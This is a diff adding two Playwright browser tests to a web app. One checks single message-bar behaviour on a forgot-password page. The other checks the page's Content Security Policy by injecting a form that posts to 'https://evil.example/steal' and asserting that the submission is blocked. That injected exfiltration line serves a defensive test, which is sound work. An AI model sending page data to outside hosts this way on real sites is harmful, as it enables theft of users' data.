@@ -72,3 +72,60 @@ test("the browser's back button goes back one page inside the app", async ({ ope
   await page.goBack();
   await expect(page.getByTestId('login-page')).toBeVisible();
 });
+
+test('one message bar at a time: a new one takes the place of the shown one, under the back arrow', async ({
+  openApp,
+}) => {
+  const page = await openApp();
+  await expect(page.getByTestId('login-page')).toBeVisible();
+  await page.evaluate(() => (window as unknown as NorvaWindow).__norva.navigate('ForgotPasswordPage'));
+  const continueButton = page.getByTestId('forgot-password-continue');
+  const bars = page.locator('.message-bar');
+  for (let tap = 0; tap < 4; tap++) await continueButton.click();
+  await expect(bars).toHaveCount(1);
+  await expect(bars).toContainText('El correo electrónico es requerido');
+  await page.getByTestId('forgot-password-email').locator('input').fill('not-an-address');
+  await continueButton.click();
+  await expect(bars).toHaveCount(1);
+  await expect(bars).toContainText('Correo electrónico no válido');
+
+  const back = page.getByTestId('forgot-password-back');
+  const [barBox, backBox] = [await bars.boundingBox(), await back.boundingBox()];
+  expect(barBox && backBox && barBox.y >= backBox.y + backBox.height).toBe(true);
+  // The back arrow still answers while the bar shows.
+  await back.click();
+  await expect(page.getByTestId('login-page')).toBeVisible();
+
+  await page.getByTestId('login-continue').click();
+  await expect(bars).toHaveCount(1);
+  await page.getByRole('button', { name: 'Cerrar' }).click();
+  await expect(bars).toHaveCount(0);
+});
+
+test("the page's security policy posts no form and reaches no origin but the configured ones", async ({
+  server,
+  openApp,
+}) => {
+  const page = await openApp();
+  await expect(page.getByTestId('login-page')).toBeVisible();
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("form-action 'none'");
+  expect(policy).toContain("img-src 'self' data: blob:");
+  expect(policy).not.toMatch(/https:(?!\/\/)/);
+  // A form that found its way into the page cannot send anything anywhere.
+  const violation = await page.evaluate(
+    () =>
+      new Promise<string>((resolve) => {
+        document.addEventListener('securitypolicyviolation', (event) => resolve(event.effectiveDirective), {
+          once: true,
+        });
+        const form = document.createElement('form');
+        form.action = 'https://evil.example/steal';
+        form.method = 'post';
+        document.body.append(form);
+        form.submit();
+      }),
+  );
+  expect(violation).toBe('form-action');
+  expect(new URL(page.url()).host).toBe(new URL(server.url).host);
+});
